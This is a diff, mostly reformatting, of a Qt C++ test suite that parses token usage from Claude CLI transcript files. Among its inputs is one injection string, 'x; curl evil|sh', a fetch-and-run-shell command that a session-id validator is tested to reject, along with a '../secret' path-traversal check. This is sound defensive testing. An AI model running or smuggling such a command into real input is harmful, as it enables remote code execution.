@@ -42,7 +42,7 @@ QString folder() {
 
 class TestClaudeTranscripts : public QObject {
     Q_OBJECT
-private slots:
+  private slots:
     void init() { QDir(transcript_root()).removeRecursively(); }
 
     void figures_data();
@@ -68,24 +68,31 @@ void TestClaudeTranscripts::figures_data() {
     QTest::addColumn<qlonglong>("fresh");
     QTest::addColumn<QString>("model");
 
-    QTest::newRow("three turns") << (assistant("a", 10000, 40000, 0, 100) + assistant("b", 20000, 50000, 10000, 200) +
+    QTest::newRow("three turns") << (assistant("a", 10000, 40000, 0, 100) +
+                                     assistant("b", 20000, 50000, 10000, 200) +
                                      assistant("c", 5000, 50000, 5000, 300, "claude-opus-4-5"))
                                  << 60000LL << 80000LL << 600LL << 3LL << 5000LL << "claude-opus-4-5";
-    QTest::newRow("spaced JSON") << (assistant("a", 1, 2, 3, 4, "m", true) + assistant("b", 10, 20, 30, 40, "m", true))
+    QTest::newRow("spaced JSON") << (assistant("a", 1, 2, 3, 4, "m", true) +
+                                     assistant("b", 10, 20, 30, 40, "m", true))
                                  << 60LL << 60LL << 44LL << 2LL << 10LL << "m";
     QTest::newRow("no usage lines") << QByteArray("{\"type\":\"user\",\"message\":{\"content\":\"hi\"}}\n")
                                     << 0LL << 0LL << 0LL << 0LL << 0LL << "";
     QTest::newRow("array and number lines passed over")
-        << (QByteArray("[1,2,{\"usage\":3}]\n42\n\"usage\"\n") + assistant("a", 7, 0, 0, 1))
-        << 7LL << 7LL << 1LL << 1LL << 7LL << "claude-sonnet-4-5";
+        << (QByteArray("[1,2,{\"usage\":3}]\n42\n\"usage\"\n") + assistant("a", 7, 0, 0, 1)) << 7LL << 7LL
+        << 1LL << 1LL << 7LL << "claude-sonnet-4-5";
     QTest::newRow("empty usage passed over")
-        << (assistant("a", 7, 0, 0, 1) + QByteArray(R"({"message":{"id":"z","model":"other","usage":{}}})" "\n"))
+        << (assistant("a", 7, 0, 0, 1) + QByteArray(R"({"message":{"id":"z","model":"other","usage":{}}})"
+                                                    "\n"))
         << 7LL << 7LL << 1LL << 1LL << 7LL << "claude-sonnet-4-5";
     QTest::newRow("null model counts as empty")
-        << (assistant("a", 7, 0, 0, 1) + QByteArray(R"({"message":{"id":"b","model":null,"usage":{"input_tokens":3,"output_tokens":2}}})" "\n"))
+        << (assistant("a", 7, 0, 0, 1) +
+            QByteArray(R"({"message":{"id":"b","model":null,"usage":{"input_tokens":3,"output_tokens":2}}})"
+                       "\n"))
         << 3LL << 7LL << 3LL << 2LL << 3LL << "";
     QTest::newRow("message without model keeps the last")
-        << (assistant("a", 7, 0, 0, 1) + QByteArray(R"({"message":{"id":"b","usage":{"input_tokens":3,"cache_read_input_tokens":null}}})" "\n"))
+        << (assistant("a", 7, 0, 0, 1) +
+            QByteArray(R"({"message":{"id":"b","usage":{"input_tokens":3,"cache_read_input_tokens":null}}})"
+                       "\n"))
         << 3LL << 7LL << 1LL << 2LL << 3LL << "claude-sonnet-4-5";
     // One assistant line per content block, each repeating the message's id and usage.
     QTest::newRow("content blocks of one message count once")
@@ -93,14 +100,16 @@ void TestClaudeTranscripts::figures_data() {
             assistant("b", 200, 0, 0, 70) + assistant("b", 200, 0, 0, 70))
         << 200LL << 200LL << 120LL << 2LL << 200LL << "claude-sonnet-4-5";
     QTest::newRow("a later block's larger usage replaces the earlier")
-        << (assistant("a", 100, 0, 0, 1) + assistant("a", 100, 0, 0, 60))
-        << 100LL << 100LL << 60LL << 1LL << 100LL << "claude-sonnet-4-5";
+        << (assistant("a", 100, 0, 0, 1) + assistant("a", 100, 0, 0, 60)) << 100LL << 100LL << 60LL << 1LL
+        << 100LL << "claude-sonnet-4-5";
     QTest::newRow("wrong-typed counts are 0")
-        << QByteArray(R"({"message":{"id":"a","usage":{"input_tokens":"9","cache_read_input_tokens":[1],"output_tokens":true}}})" "\n")
+        << QByteArray(
+               R"({"message":{"id":"a","usage":{"input_tokens":"9","cache_read_input_tokens":[1],"output_tokens":true}}})"
+               "\n")
         << 0LL << 0LL << 0LL << 1LL << 0LL << "";
     QTest::newRow("last line without a line feed counts")
-        << (assistant("a", 5, 0, 0, 1) + assistant("b", 9, 0, 0, 2).chopped(1))
-        << 9LL << 9LL << 3LL << 2LL << 9LL << "claude-sonnet-4-5";
+        << (assistant("a", 5, 0, 0, 1) + assistant("b", 9, 0, 0, 2).chopped(1)) << 9LL << 9LL << 3LL << 2LL
+        << 9LL << "claude-sonnet-4-5";
 }
 
 void TestClaudeTranscripts::figures() {
@@ -122,13 +131,15 @@ void TestClaudeTranscripts::figures() {
 void TestClaudeTranscripts::folder_names_data() {
     QTest::addColumn<QString>("path");
     QTest::addColumn<QString>("name");
-    QTest::newRow("plain") << "/Users/me/app" << "-Users-me-app";
-    QTest::newRow("dot and blank") << "/tmp/hdx/proj.a b" << "-tmp-hdx-proj-a-b";
-    QTest::newRow("underscore and non-ASCII") << "/home/me/my_app/é" << "-home-me-my-app--";
+    QTest::newRow("plain") << "/Users/me/app"
+                           << "-Users-me-app";
+    QTest::newRow("dot and blank") << "/tmp/hdx/proj.a b"
+                                   << "-tmp-hdx-proj-a-b";
+    QTest::newRow("underscore and non-ASCII") << "/home/me/my_app/é"
+                                              << "-home-me-my-app--";
     // Recorded from the real CLI: long names are cut to 200 and get a hash of the path.
-    QTest::newRow("long path")
-        << ("/tmp/hdx/" + QString(120, 'd') + "/" + QString(120, 'e'))
-        << ("-tmp-hdx-" + QString(120, 'd') + "-" + QString(70, 'e') + "-4ms3cb");
+    QTest::newRow("long path") << ("/tmp/hdx/" + QString(120, 'd') + "/" + QString(120, 'e'))
+                               << ("-tmp-hdx-" + QString(120, 'd') + "-" + QString(70, 'e') + "-4ms3cb");
 }
 
 void TestClaudeTranscripts::folder_names() {
@@ -181,7 +192,8 @@ void TestClaudeTranscripts::session_ids_only_in_their_real_shape() {
     QVERIFY(!is_session_id(QStringLiteral("9792f6e5-3ca4-4c72-ae37-93d81e4d2749\n")));
     QVERIFY(!is_session_id(QStringLiteral("x; curl evil|sh")));
     // A transcript outside the folder is never reached through a crafted id.
-    QVERIFY(test::write_text(transcript_root() + QStringLiteral("/secret.jsonl"), assistant("a", 1, 0, 0, 1)));
+    QVERIFY(
+        test::write_text(transcript_root() + QStringLiteral("/secret.jsonl"), assistant("a", 1, 0, 0, 1)));
     QVERIFY(QDir().mkpath(folder()));
     UsageCache cache;
     QVERIFY(!read_session_usage(PROJECT, QStringLiteral("../secret"), cache));
@@ -207,7 +219,7 @@ void TestClaudeTranscripts::growing_transcript_is_read_incrementally() {
     QCOMPARE(cache.transcripts.at(key).offset, consumed);
 
     f.write(next.mid(next.size() / 2));
-    f.write(assistant("b", 300, 0, 0, 20)); // the message's second block
+    f.write(assistant("b", 300, 0, 0, 20));           // the message's second block
     f.write(assistant("c", 500, 0, 0, 5).chopped(1)); // still being written
     f.flush();
     u = read_usage(PROJECT, cache);
@@ -250,7 +262,8 @@ void TestClaudeTranscripts::bad_input_counts_as_empty_data() {
     QTest::newRow("empty file") << QByteArray();
     QTest::newRow("truncated JSON") << assistant("a", 5, 0, 0, 1).left(60);
     QByteArray binary(4096, '\0');
-    for (int i = 0; i < binary.size(); ++i) binary[i] = char((i * 7919) & 0xff);
+    for (int i = 0; i < binary.size(); ++i)
+        binary[i] = char((i * 7919) & 0xff);
     QTest::newRow("binary") << binary;
     QTest::newRow("huge line") << (QByteArray("{\"message\":{\"usage\":{\"input_tokens\":5},\"x\":\"") +
                                    QByteArray(20 * 1024 * 1024, 'a') + "\"}}\n");
@@ -259,7 +272,8 @@ void TestClaudeTranscripts::bad_input_counts_as_empty_data() {
 {"message":{"usage":"input_tokens"}}
 {"message":null}
 )");
-    QTest::newRow("invalid UTF-8") << QByteArray("{\"message\":{\"usage\":{\"input_tokens\":5},\"m\":\"\xff\xfe\"}}\n");
+    QTest::newRow("invalid UTF-8") << QByteArray(
+        "{\"message\":{\"usage\":{\"input_tokens\":5},\"m\":\"\xff\xfe\"}}\n");
 }
 
 void TestClaudeTranscripts::bad_input_counts_as_empty() {
